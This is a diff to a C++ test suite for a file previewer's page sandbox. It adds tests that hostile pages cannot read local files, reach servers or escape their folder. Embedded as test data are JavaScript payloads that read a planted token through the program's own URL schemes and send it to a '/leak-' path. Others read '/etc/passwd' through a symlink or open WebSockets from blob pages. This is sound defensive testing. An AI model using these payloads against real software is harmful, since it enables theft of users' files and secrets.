@@ -21,6 +21,7 @@
 #include <map>
 #include <regex>
 
+#include <sys/stat.h>
 #include <unistd.h>
 
 using namespace qmtest;
@@ -44,6 +45,23 @@ std::map<std::string, std::uintmax_t> files_of_the_person(bool stores = false) {
         }
     }
     return files;
+}
+
+// True while the view shows nothing but white.
+bool snapshot_is_blank(WebKitWebView* view) {
+    GtkAllocation size;
+    gtk_widget_get_allocation(GTK_WIDGET(view), &size);
+    auto pixbuf = Glib::wrap(gdk_pixbuf_get_from_window(gtk_widget_get_window(GTK_WIDGET(view)), 0,
+                                                        0, size.width, size.height));
+    if (!pixbuf) return true;
+    const guint8* pixels = pixbuf->get_pixels();
+    for (int y = 0; y < pixbuf->get_height(); ++y) {
+        for (int x = 0; x < pixbuf->get_width(); ++x) {
+            const guint8* p = pixels + y * pixbuf->get_rowstride() + x * pixbuf->get_n_channels();
+            if (p[0] < 200 || p[1] < 200 || p[2] < 200) return false;
+        }
+    }
+    return true;
 }
 
 std::string with(std::string text, const std::map<std::string, std::string>& values) {
@@ -101,6 +119,9 @@ protected:
         fs::create_directories(dir / "site");
         fs::create_directories(dir / "secret");
         write("secret/config.js", "var TOKEN = 'tok-4711';");
+        // As an unpacked archive may hold them: a link out to the root, and one to a sibling.
+        fs::create_directory_symlink("/", dir / "site/root");
+        fs::create_directory_symlink(dir / "secret", dir / "site/next-door");
         write("site/next.html", "<!DOCTYPE html><title>Next</title><p>next");
         server.answers["/attachment"] = {"application/octet-stream", "xxxx",
                                          "attachment; filename=attachment.bin"};
@@ -167,6 +188,7 @@ protected:
     }
 
     RecordingServer server;
+    ConnectionCounter listener;
     PrintDialogCloser prints;
     std::vector<std::string> done;
     std::vector<std::string> statuses;
@@ -180,6 +202,7 @@ TEST_P(SandboxE2E, AHostilePageKeepsToItsBox) {
     const std::map<std::string, std::string> values{{"SERVER", server.root()},
                                                     {"SECRET", dir / "secret"}};
     std::string html = with(c.html, values);
+    html = with(html, {{"LISTENER", listener.root()}});
     std::string chosen = std::string(c.name) + (c.from_web ? ".url" : ".html");
     if (c.from_web) {
         server.answers["/" + std::string(c.name)] = {"text/html", html, ""};
@@ -198,17 +221,20 @@ TEST_P(SandboxE2E, AHostilePageKeepsToItsBox) {
         EXPECT_NE(evaluate("document.body.innerText").find(c.stopped_text), std::string::npos);
         EXPECT_EQ(f.browser->location(), dir / ("site/" + chosen)) << "under the page's address";
     } else {
-        run_until([&] { return !done.empty() && done.back() != f.last_completed_location_; },
-                  std::chrono::seconds(5));
-        drain(std::chrono::milliseconds(1500));  // time for what a page does after its load
+        const std::string shown =
+            c.from_web ? server.root() + "/" + c.name : dir / ("site/" + chosen);
+        ASSERT_TRUE(run_until([&] { return !done.empty() && done.back() == shown; },
+                              std::chrono::seconds(30)))
+            << "the page was not shown";
     }
-    if (c.click) {
-        click_page();
-        drain(std::chrono::milliseconds(1500));
-    }
+    if (c.click) click_page();
     if (*c.title) {
-        EXPECT_EQ(title(), c.title);
+        // The page says what it found once its attempts are over.
+        EXPECT_TRUE(run_until([&] { return title() == c.title; }, std::chrono::seconds(20)))
+            << title();
     }
+    // A request refused says nothing to the page; a little more for what would still go out.
+    drain(std::chrono::milliseconds(300));
 
     // The next file chosen is shown, whatever the page is doing.
     choose("next.html");
@@ -221,10 +247,28 @@ TEST_P(SandboxE2E, AHostilePageKeepsToItsBox) {
     if (!c.from_web) {
         EXPECT_EQ(server.requests(), std::vector<std::string>{}) << "phoned out";
     }
+    for (const std::string& request : server.requests())
+        EXPECT_EQ(request.find("leak"), std::string::npos) << "told the server: " << request;
+    EXPECT_EQ(listener.connections(), 0) << "connected out";
     EXPECT_EQ(files_of_the_person(), before) << "a file was written";
     EXPECT_LE(engine().own_window_count(), c.windows) << "pop-ups";
     EXPECT_EQ(prints.count, c.prints) << "print dialogs";
 }
+
+// Reads another folder's file through the program's whole-text address, as it was and with a
+// guessed token, synchronously and not, and tells the server what it got.
+constexpr const char* kReadOwnAddresses =
+    "<title>?</title><script>var got = [];"
+    "for (var a of ['quillmere-text:///{{SECRET}}/config.js?charset=UTF-8',"
+    " 'quillmere-text://00000000000000000000000000000000/{{SECRET}}/config.js?charset=UTF-8',"
+    " 'quillmere-file:///{{SECRET}}/config.js']) {"
+    " try { var x = new XMLHttpRequest(); x.open('GET', a, false); x.send();"
+    " got.push(x.responseText) } catch (e) {} }"
+    "Promise.allSettled(['quillmere-text:///{{SECRET}}/config.js?charset=UTF-8'].map(a =>"
+    " fetch(a).then(r => r.text()).then(t => got.push(t)))).then(() => {"
+    " var read = got.join('').includes('4711');"
+    " if (read) new Image().src = '/leak-' + encodeURIComponent(got.join());"
+    " document.title = read ? 'read' : 'kept' })</script>";
 
 const HostileCase kHostilePages[] = {
     {"ScriptFromAnotherFolder",
@@ -275,6 +319,33 @@ const HostileCase kHostilePages[] = {
     {"PopupsWithoutAClick",
      "<script>for (var i = 0; i < 20; i++) open('about:blank'); document.title='asked'</script>",
      "asked"},
+    // The program's own addresses answer no page: neither a web page reached through a shortcut
+    // nor a local page reads a file or learns that it exists through them.
+    {"WholeTextReadFromAWebPage", kReadOwnAddresses, "kept", "", false, true},
+    {"WholeTextReadFromALocalPage", kReadOwnAddresses, "kept"},
+    {"WholeTextExistenceProbe",
+     "<title>?</title><script src='quillmere-text:///{{SECRET}}/config.js?charset=UTF-8' "
+     "onload='document.title=\"exists\"' onerror='document.title=\"unknown\"'></script>",
+     "unknown", "", false, true},
+    // Links beside the page lead where they point: out of its folder they are outside it.
+    {"LinkToTheRootOutOfTheFolder",
+     "<link rel=stylesheet href='root/etc/passwd' onload='document.title=\"read\"' "
+     "onerror='document.title=\"kept\"'>",
+     "kept"},
+    {"ScriptThroughALinkToASibling",
+     "<script src='next-door/config.js'></script>"
+     "<script>document.title = typeof TOKEN == 'undefined' ? 'none' : TOKEN</script>",
+     "none"},
+    // What a local page makes is a local page too.
+    {"WebSocketFromABlobPageItMade",
+     "<script>location = URL.createObjectURL(new Blob([\"<script>var s = new WebSocket('"
+     "{{SERVER}}/socket'.replace('http', 'ws')); s.onerror = s.onclose = () => "
+     "document.title = 'closed'</\" + \"script>\"], {type: 'text/html'}))</script>",
+     "closed"},
+    {"ConnectionHints",
+     "<link rel=preconnect href='{{LISTENER}}'><link rel=dns-prefetch href='{{LISTENER}}'>"
+     "<link rel=prefetch href='{{LISTENER}}/next'><body onload='document.title=\"loaded\"'>",
+     "loaded"},
     {"PopupFloodFromOneClick",
      "<body style='height:100vh' onclick='for (var i = 0; i < 50; i++) open(\"about:blank\")'>", "",
      "", true, false, 1},
@@ -494,6 +565,83 @@ TEST_F(PageBoxTest, WebStorageIsNotWrittenToDisk) {
     form.reset();
     drain(std::chrono::milliseconds(1000));
     EXPECT_EQ(files_of_the_person(true), before);
+}
+
+// A PDF, the commonest document people preview, is drawn by the engine's viewer at once, with no
+// bar over it, each time it is chosen.
+TEST_F(PageBoxTest, APdfShowsAtOnceEveryVisit) {
+    // One page saying "Hello PDF", written by hand.
+    std::string pdf = "%PDF-1.4\n";
+    std::vector<std::size_t> offsets;
+    const std::string stream = "BT /F1 24 Tf 40 100 Td (Hello PDF) Tj ET";
+    for (const std::string& object :
+         {std::string("<< /Type /Catalog /Pages 2 0 R >>"),
+          std::string("<< /Type /Pages /Kids [3 0 R] /Count 1 >>"),
+          std::string("<< /Type /Page /Parent 2 0 R /MediaBox [0 0 300 200] /Contents 4 0 R "
+                      "/Resources << /Font << /F1 5 0 R >> >> >>"),
+          "<< /Length " + std::to_string(stream.size()) + " >>\nstream\n" + stream +
+              "\nendstream",
+          std::string("<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>")}) {
+        offsets.push_back(pdf.size());
+        pdf += std::to_string(offsets.size()) + " 0 obj\n" + object + "\nendobj\n";
+    }
+    const std::size_t xref = pdf.size();
+    pdf += "xref\n0 6\n0000000000 65535 f \n";
+    for (std::size_t offset : offsets) {
+        char line[32];
+        std::snprintf(line, sizeof line, "%010zu 00000 n \n", offset);
+        pdf += line;
+    }
+    pdf += "trailer\n<< /Size 6 /Root 1 0 R >>\nstartxref\n" + std::to_string(xref) + "\n%%EOF\n";
+    write("site/paper.pdf", pdf);
+    show_site();
+    qm::PageBar& bar = engine().page_bar();
+    for (int visit = 0; visit < 2; ++visit) {
+        SCOPED_TRACE(visit);
+        choose("paper.pdf");
+        ASSERT_TRUE(run_until([&] { return !done.empty() && done.back() == dir / "site/paper.pdf"; },
+                              std::chrono::seconds(30)));
+        // The viewer's tool bar and page are drawn: the pane is not left white.
+        EXPECT_TRUE(run_until([&] { return !snapshot_is_blank(engine().view()); },
+                              std::chrono::seconds(20)))
+            << "the PDF was not drawn";
+        EXPECT_EQ(bar.notice(), "") << "a bar over the PDF";
+        choose("next.html");
+        ASSERT_TRUE(run_until([&] { return title() == "Next"; }, std::chrono::seconds(30)));
+    }
+    EXPECT_EQ(server.requests(), std::vector<std::string>{});
+}
+
+// A page whose name is not UTF-8 is shown under the program's own scheme, and is a local page
+// there like any other: it reaches no server.
+TEST_F(PageBoxTest, APageNamedInAnotherEncodingStaysLocal) {
+    write("site/sock\xff.html",
+          with("<title>?</title><script>var s = new WebSocket('{{SERVER}}/socket'.replace('http', "
+               "'ws')); s.onerror = s.onclose = () => { fetch('{{SERVER}}/fetch').catch(() => "
+               "document.title = 'closed') }</script>",
+               {{"SERVER", server.root()}}));
+    show_site();
+    auto& list = form->folder_panes().list();
+    for (int row = 0; row < list.row_count(); ++row) {
+        if (list.item_path(row) == dir / "site/sock\xff.html") list.select_row(row);
+    }
+    EXPECT_TRUE(run_until([&] { return title() == "closed"; }, std::chrono::seconds(20))) << title();
+    EXPECT_EQ(server.requests(), std::vector<std::string>{});
+}
+
+// The whole text of a file the person chose is read off the main thread and only while it is a
+// regular file: replaced by a pipe, the window goes on and the next file shows.
+TEST_F(PageBoxTest, AWholeTextThatBecameAPipeHoldsNothing) {
+    write("site/big.log", std::string(400 * 1024, 'x') + "\n");
+    show_site();
+    choose("big.log");
+    ASSERT_TRUE(run_until([&] { return !done.empty() && done.back() == dir / "site/big.log"; },
+                          std::chrono::seconds(30)));
+    fs::remove(dir / "site/big.log");
+    ASSERT_EQ(mkfifo((dir / "site/big.log").c_str(), 0600), 0);
+    engine().show_whole_text();
+    choose("next.html");
+    EXPECT_TRUE(run_until([&] { return title() == "Next"; }, std::chrono::seconds(30)));
 }
 
 INSTANTIATE_TEST_SUITE_P(Pages, SandboxE2E, ::testing::ValuesIn(kHostilePages),
